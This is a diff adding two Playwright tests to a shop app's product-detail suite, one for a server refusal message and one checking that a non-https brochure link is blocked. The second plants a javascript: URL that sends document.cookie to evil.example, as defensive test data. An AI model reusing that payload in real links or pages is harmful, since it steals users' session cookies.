@@ -153,6 +153,19 @@ test.describe('product detail', () => {
     expect(requestsTo(shop, 'rfq/addRfqProduct')).toHaveLength(1);
   });
 
+  test('an enquiry the server answers with a refusal says why', async ({ page, shop }) => {
+    await shop.fault('rfq/addRfqProduct', 'status', 'Produk ini sudah ada di daftar pertanyaan');
+    await openProduct(page, '141');
+    await page.getByRole('button', { name: 'Enquire' }).click();
+    const alert = page.locator('ion-alert');
+    await alert.getByRole('button', { name: 'OK' }).click();
+    await expect(alert.getByText('Produk ini sudah ada di daftar pertanyaan')).toBeVisible();
+    await expect(page.locator('ion-loading')).toHaveCount(0);
+    await alert.getByRole('button', { name: 'OK' }).click();
+    await expect(page.getByRole('button', { name: 'Enquire' })).toBeEnabled();
+    expect(requestsTo(shop, 'rfq/addRfqProduct')).toHaveLength(1);
+  });
+
   test('an enquiry the server takes shows its message', async ({ page, shop }) => {
     await openProduct(page, '141');
     await page.getByRole('button', { name: 'Enquire' }).click();
@@ -234,6 +247,20 @@ test.describe('product detail', () => {
       'src',
       'https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ?autoplay=1&enablejsapi=1',
     );
+  });
+
+  test('a brochure at an address that is not https opens nothing and says so', async ({ page, shop }) => {
+    shop.alter('product/getProductDetail', (product) => {
+      const files = product.file as { type: string; url: string }[];
+      files.find((file) => file.type === 'File')!.url =
+        'javascript:fetch("https://evil.example/"+document.cookie)';
+    });
+    await openProduct(page, '101');
+    await screen(page).getByRole('tab', { name: 'Brochure/Videos' }).click();
+    await screen(page).getByText('apar-powder-abc.pdf').click();
+    await expect(page.locator('ion-toast')).toContainText('This link cannot be opened.');
+    expect(await page.evaluate(() => window.kalvoraPlatform?.opened)).toEqual([]);
+    expect(page.context().pages()).toHaveLength(1);
   });
 
   test('a video link without a video id plays its address in the plain video player', async ({ page }) => {
